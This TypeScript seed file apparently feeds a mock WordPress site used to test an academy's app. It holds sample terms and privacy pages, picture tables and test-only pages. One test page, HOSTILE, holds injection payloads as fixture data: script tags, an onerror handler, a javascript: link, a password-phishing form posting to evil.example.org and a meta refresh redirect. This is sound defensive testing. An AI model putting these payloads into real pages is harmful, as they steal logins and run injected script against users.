/*
 * Supplies the fixed page bodies and the descriptions of the pictures they show. Two small helpers
 * build the strings while the module loads: blocks joins markup into a body, and figure makes
 * picture addresses. The bodies go into PAGES and TEST_PAGES, from which pages.ts builds its
 * answers; tokens in double braces stay in the text until it passes the content through
 * withAddresses. PAGE_PICTURES is read by media.ts, which draws a picture when its path is first
 * requested, so the addresses in the bodies and the keys of that table have to agree.
 */
import type { PageSeed, PictureSeed } from './seed.js';

// Pages as the block editor saves them: content starts with a newline, blocks are separated by
// blank lines, quotes and ampersands are entities, attributes are in the editor's order.
// "{{site}}" is the academy, "{{alt}}" the picture host.

const UPLOADS = '/wp-content/uploads/2025/05';

/**
 * Puts one newline before the first part, four between parts and one after the last; a single part
 * gets just the outer two. Parts are inserted as they are, so text in them must already carry its
 * entities. The function separates top-level blocks only: list items and gallery pictures nested
 * inside one part have their four newlines written out by hand.
 */
function blocks(...parts: string[]): string {
  return `\n${parts.join('\n\n\n\n')}\n`;
}

/**
 * figure('classroom', 300, 169) gives '{{alt}}/wp-content/uploads/2025/05/classroom-300x169.png'.
 * The leading token places the picture on the second host. What follows it must be a key in one of
 * the tables that the picture handler in media.ts searches, with the same size in the name, or the
 * request ends in a 404.
 */
const figure = (name: string, width: number, height: number) =>
  `{{alt}}${UPLOADS}/${name}-${width}x${height}.png`;

/**
 * Mixes many block kinds so that a client meets them all on one page: lists, a wide table, a
 * gallery, an embed, a file and buttons. Heading ids are the targets of the contents list and of
 * the closing link, so an id and its href must change together. The certificate picture has a
 * root-relative address, while the ones made by figure name the second host. Each width in the
 * srcset needs its own entry in PAGE_PICTURES. The form shortcode is sent as literal text, its
 * quotes already turned into entities. UPLOADS and figure are constants used at load time and must
 * stay above this one.
 */
const TERMS = blocks(
  '<p>These terms apply to the academy&#8217;s web site and its phone app. Please read them before you enrol &#8211; by creating an account you agree to them.</p>',
  '<h2 class="wp-block-heading" id="contents">Contents</h2>',
  '<ul class="wp-block-list">\n<li><a href="#your-account">Your account</a></li>\n\n\n\n<li><a href="#plans">Plans &#038; prices</a></li>\n\n\n\n<li><a href="#fair-use">Fair use</a></li>\n\n\n\n<li><a href="#contact">Contact</a></li>\n</ul>',
  '<h2 class="wp-block-heading" id="your-account">1. Your account</h2>',
  `<figure class="wp-block-image alignright size-thumbnail"><img loading="lazy" decoding="async" width="150" height="150" src="${UPLOADS}/certificate-150x150.png" alt="The academy&#8217;s certificate badge" class="wp-image-44"/></figure>`,
  '<p>You are responsible for keeping your password secret. One account is for one person; sharing an account may lead to its closure. We&#8217;ll never ask for your password by e-mail.</p>',
  '<ol class="wp-block-list">\n<li>Use your real name if you want a certificate.</li>\n\n\n\n<li>Keep your e-mail address up to date.</li>\n</ol>',
  `<figure class="wp-block-image size-large"><img loading="lazy" decoding="async" width="1024" height="576" src="${figure('classroom', 1024, 576)}" alt="Students following a live class on their laptops" class="wp-image-41" srcset="${figure('classroom', 1024, 576)} 1024w, ${figure('classroom', 300, 169)} 300w, ${figure('classroom', 768, 432)} 768w" sizes="(max-width: 1024px) 100vw, 1024px" /><figcaption class="wp-element-caption">Live classes are part of every paid plan.</figcaption></figure>`,
  '<h2 class="wp-block-heading" id="plans">2. Plans &#038; prices</h2>',
  '<figure class="wp-block-table"><table class="has-fixed-layout"><thead><tr><th>Plan</th><th>What you get</th><th>Price per month</th><th>Access to recordings</th><th>Certificates</th><th>Support</th></tr></thead><tbody><tr><td>Free</td><td>Selected introductory courses and their notes</td><td>0.00&nbsp;EUR</td><td>While the course is offered</td><td>No</td><td>Community forum</td></tr><tr><td>Student</td><td>Every course, live classes and graded exercises</td><td>19.00&nbsp;EUR</td><td>For as long as the subscription runs</td><td>Yes, for each completed course</td><td>E-mail within two working days</td></tr><tr><td>Team</td><td>Everything in Student for five people, with progress reports</td><td>79.00&nbsp;EUR</td><td>For as long as the subscription runs</td><td>Yes</td><td>A named contact</td></tr></tbody></table><figcaption class="wp-element-caption">Prices include VAT.</figcaption></figure>',
  `<figure class="wp-block-gallery has-nested-images columns-default is-cropped wp-block-gallery-1 is-layout-flex">\n<figure class="wp-block-image size-medium"><img loading="lazy" decoding="async" width="300" height="300" data-id="51" src="${figure('gallery-editor', 300, 300)}" alt="A code editor" class="wp-image-51"/></figure>\n\n\n\n<figure class="wp-block-image size-medium"><img loading="lazy" decoding="async" width="300" height="300" data-id="52" src="${figure('gallery-quiz', 300, 300)}" alt="A quiz question" class="wp-image-52"/></figure>\n\n\n\n<figure class="wp-block-image size-medium"><img loading="lazy" decoding="async" width="300" height="300" data-id="53" src="${figure('gallery-badge', 300, 300)}" alt="A course badge" class="wp-image-53"/></figure>\n</figure>`,
  '<h2 class="wp-block-heading" id="fair-use">3. Fair use</h2>',
  '<p>Course videos and notes are for your own learning. Do not share or republish them. Your statutory <a href="https://www.example.org/consumer-rights">consumer rights</a> are not affected.</p>',
  '<figure class="wp-block-embed is-type-video is-provider-example-video wp-block-embed-example-video wp-embed-aspect-16-9 wp-has-aspect-ratio"><div class="wp-block-embed__wrapper">\n<iframe title="How a course works" width="500" height="281" src="https://video.example.org/embed/course-tour?feature=oembed" frameborder="0" allow="accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share" allowfullscreen></iframe>\n</div><figcaption class="wp-element-caption">A two-minute tour of a course.</figcaption></figure>',
  '<div class="wp-block-file"><object class="wp-block-file__embed" data="{{site}}/wp-content/uploads/2025/05/terms-2025.pdf" type="application/pdf" style="width:100%;height:600px" aria-label="Embed of terms-2025."></object><a id="wp-block-file--media-5b3c1e2a" href="{{site}}/wp-content/uploads/2025/05/terms-2025.pdf">terms-2025</a><a href="{{site}}/wp-content/uploads/2025/05/terms-2025.pdf" class="wp-block-file__button wp-element-button" download aria-describedby="wp-block-file--media-5b3c1e2a">Download</a></div>',
  '<h2 class="wp-block-heading" id="contact">4. Contact</h2>',
  '<p>Questions about these terms: write to <a href="mailto:support@demo.brisko.test">support@demo.brisko.test</a> or call <a href="tel:+442079460000">+44 20 7946 0000</a> (Monday to Friday).</p>',
  '<p>[contact-form-7 id=&#8221;58&#8243; title=&#8221;Contact form 1&#8243;]</p>',
  '<div class="wp-block-buttons is-content-justification-center is-layout-flex"><div class="wp-block-button"><a class="wp-block-button__link wp-element-button" href="{{site}}/contact/">Contact us</a></div></div>',
  '<p><a href="#contents">Back to the contents</a></p>',
);

/**
 * The plain counterpart to TERMS: headings, paragraphs, one list and a mail link. It holds no
 * pictures and no tokens in double braces, and its headings carry no ids, so nothing on the page
 * links within it.
 */
const PRIVACY = blocks(
  '<h2 class="wp-block-heading">Who we are</h2>',
  '<p>Brisko Academy is an online programming school. This policy explains what we collect when you use our site and our app.</p>',
  '<h2 class="wp-block-heading">What we collect</h2>',
  '<ul class="wp-block-list">\n<li>Your name and e-mail address, to run your account.</li>\n\n\n\n<li>Your learning progress, so you can continue where you left off.</li>\n\n\n\n<li>Reviews you choose to leave on a course.</li>\n</ul>',
  '<h2 class="wp-block-heading">What we never do</h2>',
  '<p>We do not sell your data. Course information e-mails are only sent if you agreed to them when you signed up.</p>',
  '<h2 class="wp-block-heading">Your rights</h2>',
  '<p>You can ask us to show, correct or delete your data at any time by writing to <a href="mailto:privacy@demo.brisko.test">privacy@demo.brisko.test</a>.</p>',
);

/** Everything a page saved by a careless or hostile editor could try on the app. */
const HOSTILE = blocks(
  '<p>Special offer for students!</p>',
  '<script>window.__hostilePageRan = true; alert("script ran");</script>',
  '<img src="/wp-content/uploads/missing.png" onerror="window.__hostilePageRan = true" alt="">',
  '<form action="https://evil.example.org/collect" method="post"><label>Confirm your password <input type="password" name="pwd"></label><button type="submit">Confirm</button></form>',
  '<style>ion-toolbar { --background: #ff0000 !important; } ion-title { display: none !important; }</style>',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#cc0000;color:#fff">You have won a free course!</div>',
  '<p><a href="javascript:window.__hostilePageRan = true">Claim the prize</a></p>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example.org/">',
);

/**
 * Served in every mode. Neither entry sets a status or a password, so pages.ts treats both as
 * published and sends their content in full. Ids must differ from the 90 to 92 of the test pages,
 * because test mode searches both lists together and takes the first match. Slugs must be
 * lower-case, since a requested slug is lower-cased before the comparison.
 */
export const PAGES: PageSeed[] = [
  { id: 3, slug: 'privacy-policy', title: 'Privacy Policy', content: PRIVACY },
  { id: 5, slug: 'terms-and-conditions', title: 'Terms and Conditions', content: TERMS },
];

/** Served in test mode only: what a real site may answer for a page. */
export const TEST_PAGES: PageSeed[] = [
  { id: 90, slug: 'test-hostile-page', title: 'Special offer', content: HOSTILE },
  {
    id: 91,
    slug: 'test-protected-page',
    title: 'Protected: Staff notes',
    content: blocks('<p>Only for staff.</p>'),
    password: 'staff-only',
  },
  {
    id: 92,
    slug: 'test-draft-page',
    title: 'New terms (draft)',
    content: blocks('<p>Not ready.</p>'),
    status: 'draft',
  },
];

/**
 * Top and bottom colours of the gradient behind a label. The entries below share this one array,
 * so a change here recolours them all.
 */
const light: PictureSeed['colours'] = [
  [226, 236, 250],
  [170, 196, 236],
];

/**
 * Keys are request paths without a host, so the lookup does not depend on which host was asked.
 * Each size is drawn separately rather than scaled from a larger one, so width and height must
 * match the name in the key. Labels should keep to characters that the font in png.ts has; others
 * leave a gap. The label's size follows from the picture: 'CERT' is 23 wide at scale 1, and 60% of
 * 150 is 90, which gives scale 3.
 */
export const PAGE_PICTURES: Record<string, PictureSeed> = {
  [`${UPLOADS}/certificate-150x150.png`]: {
    width: 150,
    height: 150,
    label: 'CERT',
    colours: light,
  },
  [`${UPLOADS}/classroom-1024x576.png`]: {
    width: 1024,
    height: 576,
    label: 'CLASS',
    colours: light,
  },
  [`${UPLOADS}/classroom-768x432.png`]: { width: 768, height: 432, label: 'CLASS', colours: light },
  [`${UPLOADS}/classroom-300x169.png`]: { width: 300, height: 169, label: 'CLASS', colours: light },
  [`${UPLOADS}/gallery-editor-300x300.png`]: {
    width: 300,
    height: 300,
    label: 'CODE',
    colours: light,
  },
  [`${UPLOADS}/gallery-quiz-300x300.png`]: {
    width: 300,
    height: 300,
    label: 'QUIZ',
    colours: light,
  },
  [`${UPLOADS}/gallery-badge-300x300.png`]: {
    width: 300,
    height: 300,
    label: 'BADGE',
    colours: light,
  },
};
